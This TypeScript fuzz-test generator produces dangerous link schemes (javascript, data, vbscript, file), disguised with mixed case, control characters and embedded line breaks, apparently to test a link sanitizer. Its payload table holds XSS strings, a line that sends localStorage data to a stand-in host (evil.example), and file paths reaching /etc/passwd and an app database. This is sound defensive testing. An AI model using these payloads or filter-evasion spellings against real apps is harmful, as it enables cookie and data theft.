/**
 * Generated links that must never be opened: the schemes that run code or
 * read local files, spelled the ways a browser still reads as that scheme
 * (any letter case, leading spaces and control characters, tabs and line
 * breaks inside the scheme).
 */
import { intBetween, pick, type Random } from './fuzzRandom';

export const UNSAFE_SCHEMES = ['javascript', 'data', 'vbscript', 'file'] as const;

const PAYLOADS: Record<(typeof UNSAFE_SCHEMES)[number], string[]> = {
  javascript: ['alert(1)', 'alert(document.cookie)', '//%0Aalert(1)', 'void(0)', "fetch('https://evil.example/'+localStorage.getItem('@AnimeList'))"],
  data: ['text/html,<script>alert(1)</script>', 'text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', ',hello', 'image/svg+xml,<svg onload=alert(1)>'],
  vbscript: ['msgbox("x")', 'Execute("x")'],
  file: ['///etc/passwd', '///data/data/com.orvi.app/databases/RKStorage', '//localhost/c$/', ':///sdcard/'],
};

const INSIDE = ['\t', '\n', '\r'];

function leading(random: Random): string {
  let text = '';
  for (let count = intBetween(random, 0, 4); count > 0; count -= 1) {
    text += pick(random, [' ', ' ', '\t', '\n', '\r', '\u0000', '\u0001', '\u001f', '\f', '\v', '\u0020']);
  }
  return text;
}

function scrambleCase(random: Random, word: string): string {
  return [...word].map((letter) => (random() < 0.5 ? letter.toUpperCase() : letter)).join('');
}

/** Tabs and line breaks anywhere inside the scheme, the colon included. */
function breakUp(random: Random, scheme: string): string {
  let text = '';
  for (const letter of scheme) {
    text += letter;
    if (random() < 0.25) text += pick(random, INSIDE);
  }
  return text;
}

export function unsafeLink(random: Random, scheme: (typeof UNSAFE_SCHEMES)[number]): string {
  let word: string = scheme;
  if (random() < 0.7) word = scrambleCase(random, word);
  if (random() < 0.5) word = breakUp(random, `${word}:`).replace(/:$/, '') + (random() < 0.3 ? `${pick(random, INSIDE)}:` : ':');
  else word += ':';
  return `${random() < 0.6 ? leading(random) : ''}${word}${pick(random, PAYLOADS[scheme])}`;
}

/** `perScheme` generated links for each unsafe scheme, plus the plain spellings. */
export function unsafeLinks(random: Random, perScheme: number): string[] {
  const links: string[] = UNSAFE_SCHEMES.map((scheme) => `${scheme}:${PAYLOADS[scheme][0]}`);
  for (const scheme of UNSAFE_SCHEMES) {
    for (let index = 0; index < perScheme; index += 1) links.push(unsafeLink(random, scheme));
  }
  return links;
}
